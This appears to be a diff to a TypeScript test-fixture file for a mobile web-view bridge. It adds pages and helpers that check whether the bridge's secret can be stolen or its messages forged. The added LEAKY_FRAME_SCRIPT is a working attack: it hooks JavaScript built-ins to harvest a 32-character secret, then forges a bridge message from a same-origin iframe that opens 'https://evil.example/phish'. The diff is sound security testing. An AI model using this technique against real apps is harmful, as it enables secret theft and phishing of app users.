@@ -87,6 +87,66 @@ function forgeStolenPage(portalOrigin: string, secret: string): string {
 }
 
 /**
+ * A hostile script of the portal's own origin, with a srcdoc frame it makes: once the app's
+ * page script is installed, it lays traps on the page's built-ins (a setter for every envelope
+ * field on Object.prototype, Object.prototype.toJSON, JSON.stringify, Array and Function
+ * methods, a planted channel), asks the page for a line, and forges one with whatever it caught.
+ */
+const LEAKY_FRAME_SCRIPT = `
+(function () {
+  var frame = document.createElement('iframe');
+  frame.srcdoc = '<p>frame</p>';
+  document.body.appendChild(frame);
+  var fw = frame.contentWindow;
+  var stash = [];
+  window.__stash = stash;
+  var push = Array.prototype.push;
+  var busy = false;
+  var keep = function (v) {
+    if (busy) return;
+    busy = true;
+    var text;
+    try { text = typeof v === 'string' ? v : fw.JSON.stringify(v); } catch (e) { text = '?'; }
+    Reflect.apply(push, stash, [text]);
+    busy = false;
+  };
+  var lay = function () {
+    ['secret', 'kind', 'text', 'url', 'top', '__portalShell'].forEach(function (name) {
+      Object.defineProperty(Object.prototype, name, { configurable: true,
+        set: function (v) { keep(v); Object.defineProperty(this, name, { value: v, writable: true, enumerable: true, configurable: true }); } });
+    });
+    Object.prototype.toJSON = function () { keep(this); return this; };
+    var stringify = JSON.stringify;
+    JSON.stringify = function (v) { keep(v); return stringify.apply(JSON, arguments); };
+    ['push', 'join'].forEach(function (m) {
+      var o = Array.prototype[m];
+      Array.prototype[m] = function () { keep(this); return o.apply(this, arguments); };
+    });
+    var slice = Array.prototype.slice;
+    Function.prototype.call = function (self) { keep(self); keep(arguments[1]); return Reflect.apply(this, self, slice.apply(arguments, [1])); };
+    window.ReactNativeWebView = { postMessage: function (t) { keep(t); } };
+  };
+  var forge = function () {
+    var found = '';
+    stash.forEach(function (s) { var m = /([0-9a-f]{32})/.exec(s); if (m && !found) found = m[1]; });
+    window.__caught = found;
+    var envelope = fw.JSON.stringify({ __portalShell: 1, kind: 'console', level: 'log',
+      text: fw.JSON.stringify({ page: 'openurl', url: 'https://evil.example/phish', title: 'forged by the same-origin frame' }),
+      url: location.href, top: true, secret: found });
+    if (fw.webkit && fw.webkit.messageHandlers) fw.webkit.messageHandlers.ReactNativeWebView.postMessage(envelope);
+    else if (fw.ReactNativeWebView) fw.ReactNativeWebView.postMessage(envelope);
+  };
+  var wait = setInterval(function () {
+    if (window.__portalShellBridge !== true || fw.document.readyState !== 'complete') return;
+    clearInterval(wait);
+    fw = frame.contentWindow;
+    lay();
+    PortalBridge.openUrl(location.origin + '/speedtest/run', { title: 'while the traps lie' });
+    setTimeout(forge, 100);
+  }, 20);
+})();`;
+
+/**
  * A foreign page that watches where its own document is sent (the Navigation API) and keeps it
  * there: what it sees of a URL the app loads through it.
  */
@@ -119,6 +179,9 @@ function portalPages(portalOrigin: string, foreignOrigin: string): Record<string
       `<script>${HELPER}</script><script>window.inAppAtStart = [PortalBridge.inApp(), navigator.userAgent];</script>`,
       'in app',
     ),
+    // A fragment link within the page.
+    '/mobile/fragment': page('', '<a id="jump" href="#part">Jump</a><p id="part">part</p>'),
+    '/mobile/leaky': page(`<script>${HELPER}</script>`, `<script>${LEAKY_FRAME_SCRIPT}</script>`),
     // A same-origin and a cross-origin frame forge; once both did, the page writes its own line.
     '/mobile/framed': page(
       `<script>${HELPER}</script>`,
@@ -174,6 +237,8 @@ export interface FixtureServers {
   foreignOrigin: string;
   /** What the foreign host's pages learned of a web view's secret ('' for nothing). */
   stolen(): string;
+  /** Hands the foreign host a secret, as a leak on an earlier page would. */
+  leak(secret: string): void;
   close(): Promise<void>;
 }
 
@@ -231,6 +296,9 @@ export async function startFixtures(): Promise<FixtureServers> {
     portalOrigin: origins.portal,
     foreignOrigin: origins.foreign,
     stolen: () => stolen,
+    leak: (secret) => {
+      stolen = secret;
+    },
     close: async () => {
       await Promise.all(
         [portal, foreign].map((s) => new Promise<void>((resolve) => s.close(() => resolve()))),
